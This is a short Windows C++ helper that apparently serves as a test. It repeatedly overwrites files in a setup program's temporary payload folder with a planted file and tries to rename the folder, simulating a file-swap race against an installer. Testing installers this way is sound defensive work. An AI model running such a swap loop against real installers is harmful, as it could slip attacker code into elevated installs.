// What a user's program did to the setup's temporary folder: while it runs, it renames its own
// file over every staged payload file as it appears, and tries to rename the folder itself away.
//   payload_swapper FOLDER PLANTED STOPFILE
// Runs until STOPFILE exists (at most 60 s); the exit code is the number of swaps that worked.
#include <windows.h>

#include <string>

int wmain(int argc, wchar_t** argv) {
  if (argc != 4) return 100;
  const std::wstring folder = argv[1], planted = argv[2], stop = argv[3];
  const std::wstring copy = planted + L".copy";
  int swapped = 0;
  for (DWORD start = GetTickCount(); GetTickCount() - start < 60000;) {
    if (GetFileAttributesW(stop.c_str()) != INVALID_FILE_ATTRIBUTES) break;
    WIN32_FIND_DATAW entry;
    const HANDLE find = FindFirstFileW((folder + L"\\Payload\\*").c_str(), &entry);
    if (find != INVALID_HANDLE_VALUE) {
      do {
        if (entry.dwFileAttributes & FILE_ATTRIBUTE_DIRECTORY) continue;
        const std::wstring staged = folder + L"\\Payload\\" + entry.cFileName;
        if (CopyFileW(planted.c_str(), copy.c_str(), FALSE) &&
            MoveFileExW(copy.c_str(), staged.c_str(), MOVEFILE_REPLACE_EXISTING)) {
          ++swapped;
        }
      } while (FindNextFileW(find, &entry));
      FindClose(find);
    }
    if (MoveFileExW(folder.c_str(), (folder + L"-away").c_str(), 0)) ++swapped;
    Sleep(1);
  }
  DeleteFileW(copy.c_str());
  return swapped;
}
